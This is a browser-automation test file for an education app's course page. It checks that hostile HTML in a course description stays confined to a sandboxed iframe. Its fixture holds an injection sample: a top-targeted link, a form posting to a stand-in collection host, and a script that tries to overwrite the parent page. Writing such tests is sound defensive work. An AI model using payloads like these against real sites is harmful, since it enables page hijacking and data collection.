// Server HTML stays in its frame: a course description whose fragment carries a base of
// target _top, a link meant to load another site in place of the app, a form that posts
// elsewhere and a script is drawn in a sandboxed frame of its own origin. Following the link
// opens it outside the app (a new tab) and leaves the app where it was; the form posts
// nothing; the script does not run; the frame cannot read the app's storage.
const assert = require('assert');

const { byTestId, openHomeSignedIn } = require('../helpers');

const HOSTILE = `<base target="_top">
<p id="intro">شرح دوره</p>
<a id="away" href="https://elsewhere.example/take-over">ادامه مطلب</a>
<form id="post" action="https://elsewhere.example/collect" method="post" target="_top"><input name="x" value="1"><button id="send">ارسال</button></form>
<script>document.body.setAttribute('data-ran', 'yes'); try { parent.document.body.innerHTML = 'gone'; } catch (e) {}</script>`;

module.exports.run = async ({ context, url, server, screenshot }) => {
  const { page } = await openHomeSignedIn(context, url, server);
  const appUrl = page.url();
  const elsewhere = [];
  context.on('request', (r) => {
    if (r.url().startsWith('https://elsewhere.example')) elsewhere.push(`${r.method()} ${r.url()}`);
  });
  await context.route('https://elsewhere.example/**', (route) =>
    route.fulfill({ status: 200, body: 'elsewhere' }),
  );
  // The course page's record, with the hostile fragment as its description.
  await page.route('**/api/v2/user/education/course/108', async (route) => {
    const response = await route.fetch();
    const body = await response.json();
    (body.data ?? body).course.description = HOSTILE;
    await route.fulfill({ response, json: body });
  });

  await page.evaluate(() => window.__nivaroTest.push('lesson', { id: 108 }));
  await byTestId(page, 'lesson-tab-third').click();
  await page.waitForTimeout(1000); // the tab slides in
  const frameElement = page.locator('[data-testid="description-tab"] iframe');
  await frameElement.waitFor({ timeout: 15000 });
  assert.strictEqual(await frameElement.getAttribute('sandbox'), 'allow-scripts');
  const frame = page.frameLocator('[data-testid="description-tab"] iframe');
  await frame.locator('#intro').waitFor({ timeout: 15000 });
  // The page reported its height through the app's message check.
  await page.waitForFunction(
    () =>
      document.querySelector('[data-testid="description-tab"] iframe').getBoundingClientRect().height > 20,
  );
  await screenshot(page, 'content-frames-01-description');

  const frameHandle = await frameElement.elementHandle();
  const inside = await (
    await frameHandle.contentFrame()
  ).evaluate(() => {
    let storage = 'readable';
    try {
      storage = String(window.localStorage.length);
    } catch {
      storage = 'refused';
    }
    return { origin: window.origin, ran: document.body.getAttribute('data-ran'), storage };
  });
  assert.deepStrictEqual(inside, { origin: 'null', ran: null, storage: 'refused' });

  // The link: a new tab outside the app; the app stays where it was.
  const opened = context.waitForEvent('page', { timeout: 10000 });
  await frame.locator('#away').click();
  const tab = await opened;
  await tab.waitForURL('https://elsewhere.example/take-over', { timeout: 10000 });
  await tab.close();
  assert.strictEqual(page.url(), appUrl);
  assert.strictEqual(await page.evaluate(() => window.__nivaroTest.currentScene()), 'lesson');
  await byTestId(page, 'lesson-title').first().waitFor();

  // The form posts nothing, anywhere.
  await frame.locator('#send').click();
  await page.waitForTimeout(800);
  assert.strictEqual(page.url(), appUrl);
  assert.deepStrictEqual(
    elsewhere.filter((r) => r.startsWith('POST')),
    [],
    `the form posted: ${elsewhere.join(', ')}`,
  );
  assert.strictEqual(await page.evaluate(() => window.__nivaroTest.currentScene()), 'lesson');
  await screenshot(page, 'content-frames-02-after');
};
